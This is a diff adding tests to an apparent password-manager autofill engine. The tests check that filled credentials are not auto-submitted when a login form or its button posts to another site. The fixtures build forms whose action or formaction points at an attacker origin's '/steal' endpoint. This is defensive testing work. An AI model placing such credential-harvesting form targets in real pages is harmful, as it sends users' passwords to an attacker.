@@ -133,6 +133,16 @@ describe('fills the engine starts on its own', () => {
     await page.close();
   });
 
+  it.each([
+    ['its form posts to another site', () => loginForm(`action="${attackerOrigin}/steal"`)],
+    ['its login button posts to another site', () => loginForm('action="/session"', '', `<button id="go" type="submit" formaction="${attackerOrigin}/steal">Log in</button>`)],
+  ])('a fill the user asked for goes in, but the engine does not submit it when %s', async (_what, body) => {
+    const page = await open('/asked-elsewhere', body());
+    await deliver(page.mainFrame(), { vaultItem: bankItem() });
+    expect(await state(page.mainFrame())).toEqual({ user: 'ann@bank.test', pass: 'bank-Secret-1', submitted: [] });
+    await page.close();
+  });
+
   it('a fill the user asked for in the app is submitted, and the engine’s own submit of an item saved elsewhere reports nothing', async () => {
     const page = await open('/asked', loginForm());
     await deliver(page.mainFrame(), { vaultItem: bankItem({ loginUrl: `${bank.url}/old-login` }) });
